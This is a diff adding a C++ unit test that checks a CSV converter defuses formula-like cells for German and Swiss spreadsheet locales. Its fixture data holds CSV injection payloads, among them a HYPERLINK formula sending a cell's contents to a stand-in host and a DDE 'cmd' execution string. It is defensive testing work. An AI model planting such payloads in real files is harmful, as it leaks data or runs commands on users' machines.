@@ -6,6 +6,7 @@
 #include <cstdlib>
 #include <map>
 #include <string>
+#include <tuple>
 #include <utility>
 #include <vector>
 
@@ -199,6 +200,52 @@ TEST(SheetCalcTest, GermanAndSwissSheetsShowWhatTheEnglishOneShows) {
       EXPECT_EQ(german[r][c], english[r][c]);
       EXPECT_EQ(swiss[r][c], english[r][c]);
     }
+  }
+}
+
+// A file from the internet whose text cells begin as formulas do. Read as it is, with "Evaluate
+// formulas" on, Calc runs the first; converted, nothing runs, each such cell shows its text with
+// the apostrophe in front, and the numbers stay numbers.
+TEST(SheetCalcTest, NoFormulaRunsAndNumbersStayNumbers) {
+  TempDir dir;
+  const std::string original =
+      "a,b,c,d\n"
+      "=1+1,\"=HYPERLINK(\"\"http://x.example/?x=\"\"&A1,\"\"click\"\")\",=cmd|' /C calc'!A0,"
+      "\"@SUM(1,2)\"\n"
+      "+A1,-2+3,\"\t=1+1\",\"=1+1;x\"\n"
+      "-2,+3,-1.5e-3,\"-1,234.50\"\n";
+  WriteFileBytes(dir.path() / "english.csv", original);
+  // Token 13: evaluate formulas.
+  const std::string evaluate = ",false,true,false,false,false,false,true";
+  const Table english =
+      ReadInCalc(dir.path(), dir.path() / "english.csv", "44,34,76,1,,1033" + evaluate);
+  ASSERT_EQ(english.size(), 4u);
+  ASSERT_FALSE(english[1].empty());
+  EXPECT_EQ(english[1][0], (Cell{"float", "2"})) << "Calc did not run the formula as it was";
+
+  const Table kShown = {
+      {{"string", "a"}, {"string", "b"}, {"string", "c"}, {"string", "d"}},
+      {{"string", "'=1+1"},
+       {"string", "'=HYPERLINK(\"http://x.example/?x=\"&A1,\"click\")"},
+       {"string", "'=cmd|' /C calc'!A0"},
+       {"string", "'@SUM(1,2)"}},
+      {{"string", "'+A1"}, {"string", "'-2+3"}, {"string", "'\t=1+1"}, {"string", "'=1+1;x"}},
+      {{"float", "-2"}, {"float", "3"}, {"float", "-0.0015"}, {"float", "-1234.5"}},
+  };
+  for (const auto& [name, mark, language] :
+       {std::tuple{"german.csv", ',', "1031"}, std::tuple{"swiss.csv", '.', "2055"}}) {
+    SCOPED_TRACE(name);
+    std::string converted;
+    SheetCounts counts;
+    ConvertSheet(original, ',', mark, &converted, &counts);
+    EXPECT_EQ(counts.formulas, 8u);
+    WriteFileBytes(dir.path() / name, converted);
+    const Table shown = ReadInCalc(dir.path(), dir.path() / name,
+                                   std::string("59,34,76,1,,") + language + evaluate);
+    EXPECT_EQ(shown, kShown);
+    const std::string fods = ReadFileBytes(dir.path() / ("calc-" + fs::path(name).stem().string()) /
+                                           (fs::path(name).stem().string() + ".fods"));
+    EXPECT_EQ(fods.find("table:formula="), std::string::npos) << "a cell holds a formula";
   }
 }
 
